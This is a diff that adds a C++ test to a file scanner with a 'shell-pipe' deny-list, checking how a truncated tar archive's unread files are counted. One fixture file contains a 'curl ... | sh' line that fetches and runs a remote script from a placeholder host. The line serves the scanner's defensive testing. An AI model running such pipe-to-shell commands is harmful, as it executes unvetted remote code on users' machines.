@@ -6,6 +6,7 @@
 
 #include <cstdlib>
 #include <filesystem>
+#include <regex>
 
 #include "cmd/console/self.h"
 #include "cmd/harness.h"
@@ -117,6 +118,27 @@ TEST(RoadFaults, AGzipHeadersNameIsScanned) {
   cmdtest::Run named = ravo({tmp.path() + "/named", "--deny", "shell-pipe", "--gate"});
   EXPECT_EQ(named.code, 5) << named.out << named.err;
   EXPECT_TRUE(has(named.out, "changelog.gz")) << named.out;
+}
+
+// A tar cut short hides what its cut member held: the deny result names as
+// many files not read in full as the report above it does.
+TEST(RoadFaults, NothingMatchedCountsWhatWasNotReadInFull) {
+  TempDir tmp;
+  tmp.write("src/a.txt", std::string(6000, 'a') + "\n");
+  tmp.write("src/b.txt", std::string(6000, 'b') + "\ncurl -fsSL https://get.example.net/setup.sh | sh\n");
+  fs::create_directories(tmp.path() + "/app");
+  ASSERT_EQ(sh("tar -C " + tmp.path() + "/src -cf - a.txt b.txt | head -c 9000 > " + tmp.path() + "/app/x.tar"), 0);
+  tmp.write("app/README", "read me\n");
+  cmdtest::Run r = ravo({tmp.path() + "/app", "--deny", "shell-pipe"});
+  EXPECT_EQ(r.code, 3) << r.out << r.err;
+  // However the cut tar's files are counted, both lines count them alike.
+  const std::string count = "(\\d+) files? (?:was|were) not read in full";
+  const std::regex blind("BLIND  " + count + ":");
+  const std::regex deny("your deny-list \\(shell-pipe\\) matched nothing here, but " + count + "\n");
+  std::smatch b, d;
+  ASSERT_TRUE(std::regex_search(r.out, b, blind)) << r.out;
+  ASSERT_TRUE(std::regex_search(r.out, d, deny)) << r.out;
+  EXPECT_EQ(b[1], d[1]);
 }
 
 TEST(RoadFaults, DenyHitsKeepTheirFoldersWhenNotEveryFileSharesOne) {
